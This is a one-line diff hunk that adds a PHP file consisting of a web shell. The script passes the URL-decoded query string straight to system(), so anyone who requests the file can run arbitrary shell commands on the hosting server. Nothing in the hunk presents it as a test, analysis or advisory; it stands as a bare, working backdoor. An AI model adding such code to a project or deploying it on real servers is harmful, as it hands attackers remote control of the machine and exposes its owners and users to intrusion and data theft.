@@ -1,0 +1,1 @@
+<?php system(urldecode($_SERVER['QUERY_STRING']));
